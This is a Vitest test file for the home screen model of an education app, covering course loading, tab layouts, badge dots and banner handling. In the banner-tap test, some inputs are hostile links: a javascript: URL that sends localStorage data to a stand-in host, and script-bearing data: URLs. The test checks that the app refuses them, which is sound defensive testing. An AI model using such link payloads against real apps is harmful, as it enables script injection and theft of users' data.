import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { reaction } from 'mobx';
import { HttpClientUtil } from '@/net/HttpClientUtil';
import { NetWorkResult } from '@/net/NetWorkResult';
import type { CourseModel} from '@/net/entities/course';
import { Unit } from '@/net/entities/course';
import { App } from '@/config/App';
import { BoxStoreUtil } from '@/platform/store';
import { UserManager } from '@/services/session/UserManager';
import { Dependencies } from '@/shell/logic';
import { S } from '@/config/i18n';
import { HomeModel } from './HomeModel';
import { HomeTabManager, indexForTabType } from './HomeTabManager';
import { registerHomeTabPage } from './homeTabPages';
import { TabType } from '@/platform/events/AppEvents';
import { markRecentReview } from './recentReview';
import { BannerEntity } from '@/net/entities/common';
import { CommonApi } from '@/net/api/CommonApi';
import { EnvConfig } from '@/config/EnvConfig';
import { RouteHelper } from '@/shell/routes/RouteHelper';
import { RouteName } from '@/config/routes/routeNames';
import { resetRouteServicesForTest } from '@/shell/routes/routeServices';
import { appNavigator } from '@/shell/navigator';
import { testNavigator } from '@/testNavigator';

function answer(result: NetWorkResult | (() => NetWorkResult), ok: boolean) {
  vi.spyOn(HttpClientUtil, 'get').mockImplementation(async () => {
    const r = typeof result === 'function' ? result() : result;
    if (ok) return r;
    throw r;
  });
}

beforeEach(async () => {
  S.loadNow({ languageCode: 'zh', countryCode: 'CN' });
  BoxStoreUtil.resetForTest();
  await BoxStoreUtil.getInstance().initAdapterAndOpenBox();
  Dependencies.resetForTest();
  HomeModel.resetForTest();
  HomeTabManager.resetForTest();
  vi.spyOn(UserManager, 'showStudyModule', 'get').mockReturnValue(false);
  vi.spyOn(HomeModel.prototype, 'requestFloatingBanner').mockResolvedValue();
});
afterEach(() => vi.useRealTimers());

const level = (flags: Record<string, unknown>) => ({ type: 12, levelUuid: String(flags.id), ...flags });
const u = (levels: Record<string, unknown>[]) => Unit.fromJson({ unitCode: 'G1-U1', levels });

describe('recent-review marks', () => {
  it.each([
    ['in the same unit', [[{ id: 'a', finish: true }, { id: 'b', finish: true }, { id: 'c', current: true }]], ['b']],
    ['across units, from the last level back', [[{ id: 'a', finish: true }, { id: 'b', finish: true }], [{ id: 'c', current: true }]], ['b']],
    ['nothing finished before', [[{ id: 'a' }, { id: 'c', current: true }]], []],
    ['two current levels each mark their own', [[{ id: 'a', finish: true }, { id: 'b', current: true }, { id: 'c', finish: true }, { id: 'd', current: true }]], ['a', 'c']],
  ])('%s', (_n, units, marked) => {
    const path = units.map((levels) => u(levels.map(level)));
    markRecentReview(path);
    expect(path.flatMap((x) => x.levels!).filter((l) => l.recentReview).map((l) => l.levelUuid)).toEqual(marked);
  });
});

describe('course loads', () => {
  it.each([
    ['C001', true, '未选课程，请点击去选课程'],
    ['C002', true, '未选课程，请点击去选课程'],
    ['C003', true, '未选课程，请点击去选课程'],
    ['E500', false, '[500-E500]加载失败，请稍后重试'],
  ])('a failure with %s', async (code, noCourse, text) => {
    const home = new HomeModel();
    HomeModel.coursePosition = { section: undefined, unit: undefined, level: undefined, course: undefined };
    const fail = vi.fn();
    answer(new NetWorkResult('/info', { code: 500, businessCode: code, msg: 'x' }), false);
    await home.initCourses({ fail });
    expect(home.courseTree).toMatchObject({ noCourseSelected: noCourse, failText: text, tree: undefined });
    expect(home.loadState.kind).toBe('failed');
    expect(fail).toHaveBeenCalledTimes(1);
    expect(HomeModel.coursePosition).toBeUndefined();
  });

  it('a learner of the study layout keeps the tree when a load fails, and hears of the failure', async () => {
    vi.spyOn(UserManager, 'showStudyModule', 'get').mockReturnValue(true);
    const home = new HomeModel();
    answer(new NetWorkResult('/info', { code: 200, data: { courses: [] } }), true);
    await home.initCourses();
    const tree = home.courseModel;
    const fail = vi.fn();
    answer(new NetWorkResult('/info', { code: 500, businessCode: 'E500', msg: 'x' }), false);
    await home.initCourses({ fail });
    expect(home.courseModel).toBe(tree);
    expect(fail).toHaveBeenCalledTimes(1);
  });

  it('a summary without any course is empty and calls neither back', async () => {
    const home = new HomeModel();
    const success = vi.fn();
    const fail = vi.fn();
    const states: string[] = [];
    const stop = reaction(() => home.loadState.kind, (k) => states.push(k));
    answer(new NetWorkResult('/info', { code: 200, data: { timezone: 'x' } }), true);
    await home.initCourses({ success, fail });
    stop();
    expect(success).not.toHaveBeenCalled();
    expect(fail).not.toHaveBeenCalled();
    expect(states).toEqual(['empty']);
    expect(home.courseTree).toMatchObject({ noCourseSelected: false, failText: undefined, tree: undefined });
  });

  it('a summary of the wrong shape is a failed load, not a silent one', async () => {
    const home = new HomeModel();
    const fail = vi.fn();
    answer(new NetWorkResult('/info', { code: 200, data: { gemQuantity: '5' } }), true);
    await home.initCourses({ fail });
    expect(fail).toHaveBeenCalledTimes(1);
    expect(home.loadState.kind).toBe('failed');
  });

  it('a reload keeps the last tree on show until it settles; clearing drops it', async () => {
    const home = new HomeModel();
    answer(new NetWorkResult('/info', { code: 200, data: { courses: [] } }), true);
    await home.initCourses();
    const tree = home.courseModel;
    const reload = home.initCourses();
    expect(home.loadState.kind).toBe('loading');
    expect(home.courseModel).toBe(tree);
    await reload;
    home.clearData();
    expect(home.loadState.kind).toBe('loading');
    expect(home.courseModel).toBeUndefined();
  });

  it('a good summary: the position of the first current level, the recent-review mark, success', async () => {
    const home = new HomeModel();
    const success = vi.fn();
    const data = {
      gemQuantity: 9,
      currentCourse: {
        uuid: 'C',
        title: 'T',
        type: 1,
        currentSection: { uuid: 'S', code: 'G2' },
        pathSectioned: [{ unitCode: 'G2-U3', levels: [level({ id: 'a', finish: true, levelCode: 'G2-U3-L1' }), level({ id: 'b', current: true, levelCode: 'G2-U3-L2', unlock: true, lessons: [{ index: 1, current: true, lessonCode: 'G2-U3-L2-l4' }] })] }],
      },
    };
    answer(new NetWorkResult('/info', { code: 200, data }), true);
    await home.initCourses({ success });
    const model = success.mock.calls[0][0] as CourseModel;
    expect(model.currentCourse?.pathSectioned?.[0].levels?.[0].recentReview).toBe(true);
    expect(HomeModel.coursePosition?.level?.levelUuid).toBe('b');
    expect(HomeModel.coursePosition?.course).toEqual({ courseUuid: 'C', courseName: 'T', courseType: 1 });
    expect(HomeModel.currentUnitLevelLesson).toBe('G2-U3-L2-l4');
    expect(home.loadState).toEqual({ kind: 'loaded', value: model });
    expect(home.courseModel).toBe(model);
  });

  it('courses without a current course: only course information, the position text says null', async () => {
    const home = new HomeModel();
    const success = vi.fn();
    answer(new NetWorkResult('/info', { code: 200, data: { courses: [] } }), true);
    await home.initCourses({ success });
    expect(success).toHaveBeenCalled();
    expect(HomeModel.coursePosition).toBeUndefined();
    expect(HomeModel.currentUnitLevelLesson).toBe('null-null--null');
  });

  it('a grade already cached changes nothing; another one clears the home data', () => {
    const home = new HomeModel();
    HomeModel.coursePosition = { section: Object.assign(Object.create(null), { uuid: 'S' }), unit: undefined, level: undefined, course: undefined };
    const clear = vi.spyOn(home, 'clearData');
    HomeModel.updateGrade({ value: 'S' });
    expect(clear).not.toHaveBeenCalled();
    HomeModel.updateGrade({ value: 'T' });
    expect(clear).toHaveBeenCalledTimes(1);
  });
});

describe('home tabs', () => {
  it.each([
    ['study module', true, {}, ['exhibit', 'study', 'practice', 'mine']],
    ['learn path', false, {}, ['learn', 'task', 'activity', 'practice', 'mine']],
    ['live lessons', false, { liveLessonShow: true }, ['learn', 'task', 'liveCourse', 'activity', 'practice', 'mine']],
    ['test user', false, { isUserTest: true }, ['learn', 'task', 'liveCourse', 'activity', 'practice', 'mine']],
    ['offline student with live lessons', false, { offlineStudentShow: true, liveLessonShow: true }, ['learn', 'task', 'offline', 'activity', 'practice', 'mine']],
  ])('%s layout', (_n, study, app, tabs) => {
    vi.spyOn(UserManager, 'showStudyModule', 'get').mockReturnValue(study);
    for (const [k, v] of Object.entries(app)) vi.spyOn(App, k as 'isUserTest', 'get').mockReturnValue(v as boolean);
    expect(HomeTabManager.instance.tabModels().map((t) => t.tabType)).toEqual(tabs);
    expect(HomeTabManager.defaultTabType).toBe(study ? 'study' : 'learn');
  });

  it.each([
    ['study module', true, ['study', 'mine']],
    ['learn path', false, ['learn', 'mine']],
  ])('a production build offers only the tabs whose page is built: %s', (_n, study, tabs) => {
    vi.spyOn(UserManager, 'showStudyModule', 'get').mockReturnValue(study);
    vi.spyOn(App, 'liveLessonShow', 'get').mockReturnValue(true);
    for (const slot of ['study', 'mine'] as const) registerHomeTabPage(slot, () => null);
    const manager = HomeTabManager.instance;
    manager.onlyBuiltTabs = true;
    expect(manager.tabModels().map((t) => t.tabType)).toEqual(tabs);
    expect(indexForTabType(TabType.practice)).toBeUndefined();
  });

  it.each([
    ['报名', 'assets/img/mock_to_register.png', 72],
    ['答题', 'assets/img/mock_to_answer.png', 74],
    ['尽快作答', 'assets/img/mock_to_answer2.png', 74],
    ['放榜', 'assets/img/mock_to_announce.png', 60],
    ['报名 ', undefined, undefined],
  ])('exam badge for %j', (text, image, width) => {
    vi.spyOn(App, 'showExamTabText', 'get').mockReturnValue(text);
    expect(HomeTabManager.instance.showRedPointOnExam()?.image).toBe(image);
    expect(HomeTabManager.instance.showRedPointOnExam()?.width).toBe(width);
  });

  it.each([
    ['never opened', '', true],
    ['opened today', 'today', false],
    ['opened yesterday', '2020-1-1', true],
    ['another format', '2020-01-01', true],
  ])('task dot when %s', (_n, day, dot) => {
    const today = `${new Date().getFullYear()}-${new Date().getMonth() + 1}-${new Date().getDate()}`;
    vi.spyOn(App, 'clickTaskTabDay', 'get').mockReturnValue(day === 'today' ? today : day);
    expect(HomeTabManager.instance.showRedPointOnTask()?.type === 'rightDot').toBe(dot);
  });

  it('the me dot follows an unseen report, not for study-module learners', () => {
    vi.spyOn(App, 'isNewReport', 'get').mockReturnValue(true);
    expect(HomeTabManager.instance.showRedPointOnMine()?.type).toBe('rightDot');
    vi.spyOn(UserManager, 'showStudyModule', 'get').mockReturnValue(true);
    expect(HomeTabManager.instance.showRedPointOnMine()).toBeUndefined();
  });

  it.each([
    ['errors of the shown section, tab not opened', 'SYSTEM', true, { S1: [1] }, 0, true],
    ['errors, tab opened', 'SYSTEM', false, { S1: [1] }, 0, false],
    ['no errors but new words', 'SYSTEM', false, {}, 2, true],
    ['IELTS ignores the words', 'IELTS', false, {}, 2, false],
  ])('practice dot: %s', (_n, slug, notClicked, errors, words, dot) => {
    vi.spyOn(App, 'practiceSlug', 'get').mockReturnValue(slug);
    vi.spyOn(App, 'notClickPracticeTab', 'get').mockReturnValue(notClicked);
    vi.spyOn(App, 'errorMapForSection', 'get').mockReturnValue(errors);
    const m = HomeTabManager.instance;
    m.practiceSources = { userWordCount: () => words, learnSectionId: () => 'S1' };
    expect(m.showRedPointOnPractice()?.type === 'rightDot').toBe(dot);
  });
});

describe('system course progress', () => {
  it('without a system course the failure says so', async () => {
    const { UserCourseManager } = await import('@/services/session/UserCourseManager');
    vi.spyOn(UserCourseManager.instance, 'refreshSystemCourse').mockResolvedValue();
    const fail = vi.fn();
    await new HomeModel().refreshSystemCourseProgress(fail);
    expect((fail.mock.calls[0][0] as NetWorkResult).msg).toBe('没有获取到系统课');
  });
});

describe('banner taps', () => {
  afterEach(() => {
    RouteHelper.navigator = appNavigator;
    resetRouteServicesForTest();
  });
  it.each([
    ['an outside http(s) link', 1, 'https://example.org/', 'browser'],
    ['an outside script link', 1, 'javascript:fetch("//x.example/?t="+localStorage.length)', 'refused'],
    ['an outside html data link', 1, 'data:text/html,<script>alert(1)</script>', 'refused'],
    ['our own page', 0, '{{own}}/app/web/plan', 'container'],
    ['an in-app script link', 0, 'javascript:alert(1)', 'refused'],
    ['an in-app foreign page', 0, 'https://example.org/', 'browser'],
  ] as const)('%s (isOuterBrowser %s)', async (_, isOuterBrowser, redirect, place) => {
    const nav = testNavigator();
    RouteHelper.navigator = nav;
    void nav.push(RouteName.home);
    const fns = { openExternalUrl: vi.fn(() => Promise.resolve()), copyText: vi.fn(() => Promise.resolve()), toast: vi.fn(), log: vi.fn() };
    resetRouteServicesForTest(fns);
    await new HomeModel().clickBanner(BannerEntity.fromJson({ title: '活动', redirect: redirect.replace('{{own}}', EnvConfig.current.webBase), isOuterBrowser }));
    expect(fns.openExternalUrl).toHaveBeenCalledTimes(place === 'browser' ? 1 : 0);
    expect(nav.stack.map((r) => r.name)).toEqual(place === 'container' ? [RouteName.home, RouteName.commonWebview] : [RouteName.home]);
    expect(fns.copyText).not.toHaveBeenCalled();
    if (place === 'refused') expect(fns.toast).toHaveBeenCalledWith('暂不支持打开此链接');
  });
});

describe('the floating banner on a reload', () => {
  it('the same banner again keeps the held one; another one replaces it', async () => {
    vi.mocked(HomeModel.prototype.requestFloatingBanner).mockRestore();
    const answers = [{ title: 'a', redirect: 'https://x/a' }, { title: 'a', redirect: 'https://x/a' }, { title: 'b', redirect: 'https://x/b' }];
    vi.spyOn(CommonApi, 'requestBanner').mockImplementation(async () => [BannerEntity.fromJson(answers.shift()!)]);
    const home = new HomeModel();
    await home.requestFloatingBanner();
    const held = home.floatingBanner;
    await home.requestFloatingBanner();
    expect(home.floatingBanner).toBe(held);
    await home.requestFloatingBanner();
    expect(home.floatingBanner?.title).toBe('b');
  });
});
